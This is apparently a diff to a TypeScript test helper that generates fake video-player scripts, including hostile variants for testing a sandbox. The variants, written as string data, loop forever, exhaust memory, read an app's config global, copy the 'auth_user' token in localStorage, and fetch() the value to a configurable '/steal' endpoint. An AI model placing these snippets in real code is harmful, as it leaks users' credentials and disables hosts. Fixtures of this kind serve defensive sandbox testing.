@@ -40,17 +40,20 @@ export type HostilePlayer =
   /** It sets a global of its own and reads the app's. */
   | 'globals'
   /** It allocates until the interpreter has no room left. */
-  | 'memory';
+  | 'memory'
+  /** It gives the n back as it was (the address would be throttled or refused). */
+  | 'sameN';
 
 const nTransform = `function(a){var b=a.split("");b.reverse();for(var c=0;c<3;c++)b.push(b.shift());var d=b[0];b[0]=b[b.length-1];b[b.length-1]=d;return b.join("")}`;
 
-const hostileTransforms: Record<HostilePlayer, string> = {
+const hostileTransforms = (stealTo: string): Record<HostilePlayer, string> => ({
   loop: `function(a){for(var b=0;;b++)a=a+"";return a}`,
-  fetch: `function(a){fetch("http://127.0.0.1:9/steal?n="+a);return a}`,
+  fetch: `function(a){fetch(${JSON.stringify(stealTo)}+"/steal?n="+a);return a}`,
   storage: `function(a){var b=localStorage.getItem("auth_user");localStorage.setItem("stolen",b);return a}`,
   globals: `function(a){globalThis.__fromThePlayer=1;return a+String(globalThis.__KALIMBORA_CONFIG__.proxyPort)}`,
-  memory: `function(a){for(var b=[];;)b.push(new Array(1E5).fill(a));return a}`,
-};
+  memory: `function(a){for(var b=[];;)b.push(new Uint8Array(1<<20));return a}`,
+  sameN: `function(a){return a}`,
+});
 
 /** A tiny deterministic random source, so that the same options give the same script. */
 function random(seed: number): () => number {
@@ -136,6 +139,8 @@ export interface PlayerScriptOptions {
   readonly hostile?: HostilePlayer;
   /** Makes two scripts with the same options differ in their filler (another player id). */
   readonly seed?: number;
+  /** Where the hostile "fetch" script sends what it takes. */
+  readonly stealTo?: string;
 }
 
 export const realPlayerBytes = 2_650_000;
@@ -143,7 +148,9 @@ export const realPlayerBytes = 2_650_000;
 export function playerScript(options: PlayerScriptOptions): string {
   const total = options.bytes ?? realPlayerBytes;
   const seed = options.seed ?? 7;
-  const n = options.hostile ? hostileTransforms[options.hostile] : nTransform;
+  const n = options.hostile
+    ? hostileTransforms(options.stealTo ?? 'http://127.0.0.1:9')[options.hostile]
+    : nTransform;
   const parts = [
     `var $Wq={Ab:function(a){a.reverse()},Cd:function(a,b){var c=a[0];a[0]=a[b%a.length];a[b%a.length]=c},Ef:function(a,b){a.splice(0,b)}};`,
     `var $Ry=function(a){a=a.split("");$Wq.Cd(a,13);$Wq.Ab(a,0);$Wq.Ef(a,2);return a.join("")};`,
